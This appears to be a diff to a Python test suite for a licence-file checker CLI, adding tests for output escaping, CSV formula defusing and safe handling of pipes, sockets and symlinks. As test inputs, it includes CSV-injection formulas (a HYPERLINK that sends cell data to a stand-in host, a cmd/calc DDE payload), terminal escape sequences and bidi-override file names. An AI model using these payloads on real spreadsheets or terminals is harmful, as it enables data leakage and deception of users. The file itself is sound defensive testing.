@@ -8,6 +8,8 @@ import csv
 import io
 import json
 import os
+import re
+import socket
 import subprocess
 import sys
 import tempfile
@@ -41,6 +43,26 @@ MAILBOX = {
     "mail/sub/deep/cut.txt": export()[:150],
     "mail/notes.doc": b"not looked at",
 }
+
+
+# What must never reach a terminal raw: C0 controls but the line feed, DEL, C1 controls, the bidi and
+# invisible formatting characters, and the line and paragraph separators.
+FORBIDDEN = re.compile("[\x00-\x09\x0b-\x1f\x7f-\x9f\u061c\u200e\u200f\u2028-\u202e\u2066-\u2069]")
+
+# Values an attacker puts in a file: each would steer the terminal or fake a line if printed raw.
+HOSTILE = [
+    "\x1b[2J\x1b[H",                    # clear the screen
+    "x\x1b[1A\x1b[2Kvalid",             # move up and erase the line above
+    "\x1b]0;owned\x07",                 # set the window title
+    "\u009b2J",                          # C1 CSI
+    "invoice\u202etxt.exe",              # right-to-left override
+    "a\u2028b\u2066c\u200fd",            # separators and isolates
+]
+
+
+def defused(text):
+    """A CSV cell as a spreadsheet must get it: a formula-looking start behind a quote."""
+    return "'" + text if text[:1] in ("=", "+", "-", "@", "\t", "\r") else text
 
 
 def unix(text):
@@ -104,11 +126,123 @@ class CheckerCli(unittest.TestCase):
                                           "created", "messages"])
         for row, expected in zip(table, (json.loads(line) for line in json_out.splitlines()), strict=True):
             for key in ("path", "verdict", "product", "name", "email", "phone", "hwid", "windows", "created"):
-                self.assertEqual(row[key], expected.get(key, ""), key)
+                self.assertEqual(row[key], defused(expected.get(key, "")), key)
             messages = expected["warnings"] + ([expected["error"]["reason"]] if "error" in expected else [])
             for message in messages:
                 self.assertIn(message, row["messages"])
         self.assertTrue(csv_out.endswith("\r\n"))
+
+    def test_csv_defuses_formulas_and_keeps_everything_else(self):
+        formulas = ['=HYPERLINK("https://x.example/?d="&E3&F3,"Open licence")', "@SUM(1+1)*cmd|' /C calc'!A0",
+                    "+49 30 1234567", "-1", "\t=1"]
+        files = {"csv/%d.mvhwid" % i: export(name=value, email="f%d@example.com" % i)
+                 for i, value in enumerate(formulas + ["Anna = Berg", "'quoted", "J\u00fcrgen"])}
+        os.makedirs(os.path.join(self.dir.name, "csv"), exist_ok=True)
+        _, out, _ = self.run_checker("--csv", "csv", files=files)
+        names = [row["name"] for row in csv.DictReader(io.StringIO(out, newline=""), strict=True)]
+        self.assertEqual(names, ["'" + f for f in formulas] + ["Anna = Berg", "'quoted", "J\u00fcrgen"])
+        _, out, _ = self.run_checker("--json", "csv")
+        self.assertEqual([json.loads(line)["name"] for line in out.splitlines()], formulas +
+                         ["Anna = Berg", "'quoted", "J\u00fcrgen"], "JSON keeps the values exact")
+
+    def run_raw(self, *args):
+        done = subprocess.run(RUNNER + [EXE, *args], cwd=self.dir.name, capture_output=True, timeout=120)
+        return done.returncode, done.stdout, done.stderr
+
+    def assert_inert(self, data, what):
+        text = data.decode("utf-8")  # strict: a byte that is not UTF-8 fails here
+        self.assertIsNone(FORBIDDEN.search(text), "%s: %r" % (what, text))
+
+    def test_hostile_values_never_reach_the_terminal(self):
+        os.makedirs(os.path.join(self.dir.name, "evil"), exist_ok=True)
+        files = {}
+        for i, value in enumerate(HOSTILE):
+            # Two customers per HWID, so that --duplicates prints both.
+            files["evil/%d-a.mvhwid" % i] = export(name=value, email=value + "@x", hwid="%064x" % i)
+            files["evil/%d-b.mvhwid" % i] = export(name="other", email="o@x", hwid="%064x" % i)
+        # File names: Windows allows no control characters in them, Linux allows all but NUL and '/'.
+        names = ["evil/\x1b[2Jname\rvalid.mvhwid", "evil/\u202egpj.mvhwid"] if not RUNNER else ["evil/\u202egpj.mvhwid"]
+        for name in names:
+            files[name] = export()
+        for name, data in files.items():
+            with open(os.path.join(self.dir.name, name), "wb") as f:
+                f.write(data)
+        if not RUNNER:
+            with open(os.path.join(os.fsencode(self.dir.name), b"evil/b\x80\xff.mvhwid"), "wb") as f:
+                f.write(b"junk")
+        # A report whose strings would print a forged verdict line if decoded and shown raw.
+        forged = json.loads(report(OTHER, "2" * 64))
+        forged["windows"] = "x\nHWID: same " + HWID + "\n\x1b[1A"
+        forged["system"]["manufacturer"] = "\u009b2J\u202e"
+        forged["components"]["CPU"]["state"] = "read\r\x1b[2K"
+        with open(os.path.join(self.dir.name, "forged.json"), "w") as f:
+            json.dump(forged, f)
+        with open(os.path.join(self.dir.name, "honest.json"), "wb") as f:
+            f.write(report(HWID, "1" * 64))
+
+        runs = {"text": ["evil"], "duplicates": ["--duplicates", "evil"], "duplicates json": ["--duplicates", "--json", "evil"],
+                "same": ["--same", "honest.json", "forged.json"], "unknown option": ["--\x1b[2J"],
+                "missing folder": ["evil/\x1b]0;t\x07/"], "json": ["--json", "evil"]}
+        for what, args in runs.items():
+            with self.subTest(what=what):
+                code, out, err = self.run_raw(*args)
+                self.assert_inert(out, what + " stdout")
+                self.assert_inert(err, what + " stderr")
+                if "json" in what:
+                    self.assertTrue(out.isascii(), out)
+                    for line in out.splitlines():
+                        json.loads(line)
+                if what == "same":
+                    self.assertEqual(code, 1)
+                    self.assertNotIn(b"\nHWID: same", out)
+                    self.assertIn(b"\\x0aHWID: same", out)
+                if what == "duplicates":
+                    self.assertIn(b"\\x1b[2J\\x1b[H", out)
+                if what == "text":
+                    self.assertEqual(len(out.splitlines()), len(files) + (0 if RUNNER else 1))
+                    self.assertIn(b"\\u202egpj.mvhwid: valid", out)
+                    if not RUNNER:
+                        self.assertIn(b"evil/\\x1b[2Jname\\x0dvalid.mvhwid: valid", out)
+                        self.assertIn(b"evil/b\\x80\\xff.mvhwid:1:1: invalid", out)
+        # JSON is still exact: the names come back as they were written.
+        _, out, _ = self.run_raw("--json", "evil")
+        self.assertTrue(set(HOSTILE) <= {json.loads(line).get("name") for line in out.splitlines()})
+
+    @unittest.skipIf(RUNNER, "named pipes, sockets and links of Unix; Wine shows a link as its target")
+    def test_only_regular_files_are_read_and_links_in_folders_are_not_followed(self):
+        odd = os.path.join(self.dir.name, "odd")
+        os.makedirs(odd, exist_ok=True)
+        with open(os.path.join(self.dir.name, "other-customer.mvhwid"), "wb") as f:
+            f.write(export(name="Other Customer"))
+        with open(os.path.join(odd, "good.mvhwid"), "wb") as f:
+            f.write(export())
+        os.mkfifo(os.path.join(odd, "pipe.mvhwid"))
+        os.symlink("pipe.mvhwid", os.path.join(odd, "link-to-pipe.mvhwid"))
+        os.symlink("../other-customer.mvhwid", os.path.join(odd, "mine.mvhwid"))
+        server = socket.socket(socket.AF_UNIX)
+        server.bind(os.path.join(odd, "socket.mvhwid"))
+        try:
+            for args in (["odd"], ["--duplicates", "odd"]):
+                with self.subTest(args=args):
+                    code, out, err = self.run_checker(*args)  # would block forever on the pipe
+                    self.assertEqual(code, 1)
+            code, out, _ = self.run_checker("odd")
+            self.assertEqual(out.splitlines(), [
+                "odd/good.mvhwid: valid: " + HWID,
+                "odd/link-to-pipe.mvhwid: invalid: a link, not followed",
+                "odd/mine.mvhwid: invalid: a link, not followed",
+                "odd/pipe.mvhwid: invalid: a named pipe, not a file",
+                "odd/socket.mvhwid: invalid: a socket, not a file",
+            ])
+            # Named on the command line, a link is the user's own choice; a pipe is still not read.
+            code, out, _ = self.run_checker("odd/mine.mvhwid", "odd/pipe.mvhwid", "/dev/null")
+            self.assertEqual(out.splitlines(), [
+                "odd/mine.mvhwid: valid: " + HWID,
+                "odd/pipe.mvhwid: invalid: a named pipe, not a file",
+                "/dev/null: invalid: a device, not a file",
+            ])
+        finally:
+            server.close()
 
     def test_exit_codes(self):
         cases = [
